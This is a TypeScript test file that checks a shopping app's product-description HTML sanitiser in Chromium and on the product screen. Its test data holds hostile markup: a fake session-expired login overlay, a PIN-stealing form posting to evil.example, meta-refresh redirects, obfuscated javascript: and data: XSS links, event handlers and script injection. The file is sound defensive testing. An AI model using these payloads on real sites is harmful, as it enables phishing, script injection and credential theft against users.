import { fileURLToPath } from 'node:url'
import { chromium, type Browser, type Page } from 'playwright-core'
import { build, type Rolldown } from 'vite'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { chromiumPath, signIn, startApp, type AppSession } from './harness'

/*
 * The product-text sanitiser works on the browser's own parser, so it is checked in Chromium: the
 * module as the app ships it, on an empty page.
 */

const root = fileURLToPath(new URL('../..', import.meta.url))

/** The sanitiser's module built for a page, as a script that sets `window.productText`. */
async function sanitiserScript(): Promise<string> {
  const built = await build({
    configFile: false,
    logLevel: 'silent',
    root,
    build: {
      write: false,
      minify: false,
      lib: { entry: 'src/shopping/sanitize.ts', name: 'productText', formats: ['iife'], fileName: 'text' },
    },
  })
  const [output] = (Array.isArray(built) ? built : [built]) as Rolldown.RolldownOutput[]
  return output.output[0].code
}

type Sanitiser = { safeMarkup(markup: unknown): string }
let browser: Browser
let page: Page

beforeAll(async () => {
  const script = await sanitiserScript()
  browser = await chromium.launch({ executablePath: chromiumPath() })
  page = await browser.newPage()
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: script })
})
afterAll(async () => {
  await browser?.close()
})

const clean = (markup: unknown) =>
  page.evaluate(
    (given) => (window as unknown as { productText: Sanitiser }).productText.safeMarkup(given),
    markup,
  )

/** What a product text may keep once cleaned. */
const TAGS =
  'p br ul ol li b strong i em u s small sub sup span table caption thead tbody tfoot tr th td img a'
const ATTRIBUTES: Record<string, string[]> = {
  a: ['href', 'target', 'rel', 'title'],
  img: ['src', 'alt', 'title'],
  th: ['colspan', 'rowspan', 'title'],
  td: ['colspan', 'rowspan', 'title'],
}

/** Every element and attribute of a cleaned text that it may not keep. */
const strangers = (markup: string) =>
  page.evaluate(
    ({ markup, tags, attributes }) => {
      const holder = document.createElement('template')
      holder.innerHTML = markup
      const found: string[] = []
      for (const element of holder.content.querySelectorAll('*')) {
        const tag = element.localName
        if (!tags.includes(tag)) found.push(tag)
        for (const { name } of element.attributes)
          if (!(attributes[tag] ?? ['title']).includes(name)) found.push(`${tag}[${name}]`)
      }
      return found
    },
    { markup, tags: TAGS.split(' '), attributes: ATTRIBUTES },
  )

const LINK = 'target="_blank" rel="noopener noreferrer"'
const HOSTILE: [string, string, string][] = [
  [
    'a fake screen of the app by its class, id and style',
    '<div class="inapp-browser" id="app" style="position:fixed;inset:0;z-index:99999">' +
      '<h1>Your session has expired</h1><p>Log in again.</p>' +
      '<a class="ui-button" href="https://evil.example/login">Continue</a></div>',
    `Your session has expired<p>Log in again.</p><a href="https://evil.example/login" ${LINK}>Continue</a>`,
  ],
  [
    'an overlay by style',
    '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh">Sale</p>' +
      '<style>.app-bar{display:none}</style><link rel="stylesheet" href="https://evil.example/a.css">',
    '<p>Sale</p>',
  ],
  [
    'a form',
    '<form action="https://evil.example/steal" method="post"><label>PIN</label>' +
      '<input name="pin" type="password" autofocus><button formaction="https://evil.example">Log in</button>' +
      '</form><p>Mug</p><input name="password"><textarea>Type here</textarea>',
    '<p>Mug</p>',
  ],
  [
    'a meta refresh and a base address',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>Mug</p>',
    '<p>Mug</p>',
  ],
  [
    'javascript: links, however written',
    '<a href="javascript:location=\'https://evil.example\'">one</a>' +
      '<a href=" JaVaScRiPt:alert(1)">two</a><a href="jav&#x09;ascript:alert(1)">three</a>',
    '<a>one</a><a>two</a><a>three</a>',
  ],
  [
    'data: links and pictures',
    '<a href="data:text/html,<script>alert(1)</script>">open</a>' +
      '<img src="data:image/svg+xml,<svg onload=alert(1)>" alt="x">',
    '<a>open</a>',
  ],
  [
    'links that would move the app',
    '<a href="#/app/wallettransfer">pay</a><a href="/logout">out</a><a href="//evil.example">far</a><a href="">here</a>',
    '<a>pay</a><a>out</a><a>far</a><a>here</a>',
  ],
  [
    'event handlers and a picture without a web address',
    '<img src="https://cdn.example/mug.png" alt="Mug" onerror="x()" onload="y()" width="5000">' +
      '<img src="mug.png"><p onclick="x()" onmouseover="x()">Fine</p>',
    '<img src="https://cdn.example/mug.png" alt="Mug"><p>Fine</p>',
  ],
  [
    'frames, objects, scripts and pictures drawn in other markup',
    '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x"></object>' +
      '<embed src="https://evil.example/x"><script>alert(1)</script><svg><script>alert(2)</script></svg>' +
      '<math><mi>x</mi></math><p>Mug</p>',
    '<p>Mug</p>',
  ],
  [
    'data, aria, target and hidden attributes',
    '<span data-route="#/app/home" aria-hidden="true" hidden tabindex="0">Mug</span>' +
      '<a href="https://maker.example/mug" target="_self" rel="opener">Maker</a>',
    `<span>Mug</span><a href="https://maker.example/mug" ${LINK}>Maker</a>`,
  ],
]

describe('the product-text sanitiser', () => {
  it.each(HOSTILE)('drops %s', async (_case, markup, expected) => {
    const cleaned = await clean(markup)
    expect(cleaned).toBe(expected)
    expect(await strangers(cleaned)).toEqual([])
  })

  it('keeps paragraphs, lists, emphasis, line breaks, tables, pictures and links', async () => {
    const markup =
      '<p>Fine <b>stoneware</b>, <strong>hand</strong>-made, <i>glazed</i> <em>twice</em><br>2 sizes</p>' +
      '<ul><li>one</li></ul><ol><li>two</li></ol>' +
      '<table><caption>Sizes</caption><thead><tr><th colspan="2">Size</th></tr></thead>' +
      '<tbody><tr><td>S</td><td rowspan="1">M</td></tr></tbody></table>' +
      '<p><img src="https://cdn.example/mug.png" alt="Mug" title="Our mug"> ' +
      `<a href="https://maker.example/mug" ${LINK}>Maker</a></p>`
    expect(await clean(markup)).toBe(markup)
  })

  it.each([
    [42, '42'],
    [null, ''],
    [{ html: '<img src=x onerror=alert(1)>' }, ''],
    [['<b>x</b>'], ''],
  ])('shows %j as %j', async (value, expected) => {
    expect(await clean(value)).toBe(expected)
  })
})

describe('a hostile product description on the product screen', () => {
  let app: AppSession
  beforeEach(async () => {
    app = await startApp()
  })
  afterEach(async () => {
    await app.close()
  })

  it('shows as the product’s content: it covers nothing and its link leaves the app where it is', async () => {
    // The far site is answered here: nothing leaves the machine.
    await app.page
      .context()
      .route('https://evil.example/**', (route) =>
        route.fulfill({ contentType: 'text/html', body: '<title>elsewhere</title>' }),
      )
    await signIn(app)
    app.override('GET /shopping/index.php/webservice/quick_view/42/Mug', {
      mode: 'reply',
      reply: {
        Response: {
          product_details: {
            product_id: '42',
            title: 'Mug',
            sale_price: '100',
            discount: '0',
            product_by: '<b>Homecraft</b>',
            description: HOSTILE[0][1] + HOSTILE[1][1] + HOSTILE[2][1],
            shipment_info: '<p>2 days</p>',
          },
        },
      },
    })
    await app.open('/app/mobileselect1/42/Mug')
    const detail = app.page.locator('[data-screen="app.mobileselect1"]')
    const description = detail.locator('.detail-description')
    await description.getByText('Continue').waitFor()
    await app.shot('product-hostile-description')

    // Nothing of the description is placed over the screen, and the title bar is on top where it is.
    const placed = await description.evaluate((element) =>
      [element, ...element.querySelectorAll('*')]
        .map((node) => getComputedStyle(node).position)
        .filter((position) => position !== 'static'),
    )
    expect(placed).toEqual([])
    expect(await description.locator('input, form, button, [class], [style], [id]').count()).toBe(0)
    const bar = await detail.locator('.app-bar').boundingBox()
    const onTop = await app.page.evaluate(
      ({ x, y }) => !!document.elementFromPoint(x, y)?.closest('.app-bar'),
      { x: bar!.x + bar!.width / 2, y: bar!.y + bar!.height / 2 },
    )
    expect(onTop).toBe(true)

    // The link opens a window of its own, which cannot reach back; the app stays on the product.
    const address = app.page.url()
    const [opened] = await Promise.all([
      app.page.context().waitForEvent('page'),
      description.getByText('Continue').click(),
    ])
    await opened.waitForLoadState()
    expect(opened.url()).toBe('https://evil.example/login')
    expect(await opened.evaluate(() => window.opener)).toBeNull()
    expect(app.page.url()).toBe(address)
    await detail.getByText('Add To Cart').waitFor()
    expect(app.errors).toEqual([])
  })
})
